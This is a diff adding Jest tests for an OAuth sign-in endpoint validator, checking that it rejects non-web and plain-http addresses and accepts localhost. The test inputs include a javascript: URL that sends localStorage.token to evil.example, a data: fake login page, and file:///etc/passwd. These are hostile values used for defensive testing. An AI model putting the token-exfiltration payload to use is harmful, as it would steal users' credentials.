@@ -84,6 +84,63 @@ describe('a provider that cannot sign us in', () => {
   it('accepts a complete configuration', () => {
     expect(() => checkSignInEndpoints(complete)).not.toThrow();
   });
+
+  const longScript = `javascript:fetch('https://evil.example/?t='+localStorage.token)${'/*pad*/'.repeat(20)}`;
+  it.each([
+    [
+      'a script to run in the popup',
+      { authorization_endpoint: longScript },
+      longScript.slice(0, 60),
+    ],
+    [
+      'a data page to open',
+      { end_session_endpoint: 'data:text/html,<h1>Log in</h1>' },
+      'data:text/html,<h1>Log in</h1>',
+    ],
+    [
+      'plain http to another machine',
+      { token_endpoint: 'http://idp.example/token' },
+      'http://idp.example/token',
+    ],
+    [
+      'plain http registration',
+      { registration_endpoint: 'http://10.0.0.1/register' },
+      'http://10.0.0.1/register',
+    ],
+    ['a file to revoke at', { revocation_endpoint: 'file:///etc/passwd' }, 'file:///etc/passwd'],
+    ['an issuer of plain http', { issuer: 'http://idp.example' }, 'http://idp.example'],
+    ['keys over ftp', { jwks_uri: 'ftp://idp.example/jwks' }, 'ftp://idp.example/jwks'],
+    [
+      'a blob to push to',
+      { pushed_authorization_request_endpoint: 'blob:https://idp.example/x' },
+      'blob:https://idp.example/x',
+    ],
+  ])('refuses %s, naming the address', (_case, hostile, shown) => {
+    const check = (): void => checkSignInEndpoints({ ...complete, ...hostile });
+    expect(check).toThrow(AuthError);
+    expect(check).toThrow(`The sign-in server gave an address that is not a web address: ${shown}`);
+  });
+
+  it('shortens a long address with an ellipsis', () => {
+    const check = (): void =>
+      checkSignInEndpoints({ ...complete, authorization_endpoint: longScript });
+    expect(check).toThrow(/: javascript:\S{49}…$/);
+  });
+
+  it.each([
+    'http://localhost:3000',
+    'http://127.0.0.1:3000',
+    'http://[::1]:3000',
+    'http://idp.localhost',
+  ])('accepts plain http on this machine: %s', (local) => {
+    const as = {
+      ...complete,
+      issuer: local,
+      token_endpoint: `${local}/token`,
+      revocation_endpoint: `${local}/revoke`,
+    };
+    expect(() => checkSignInEndpoints(as)).not.toThrow();
+  });
 });
 
 describe('registering the app', () => {
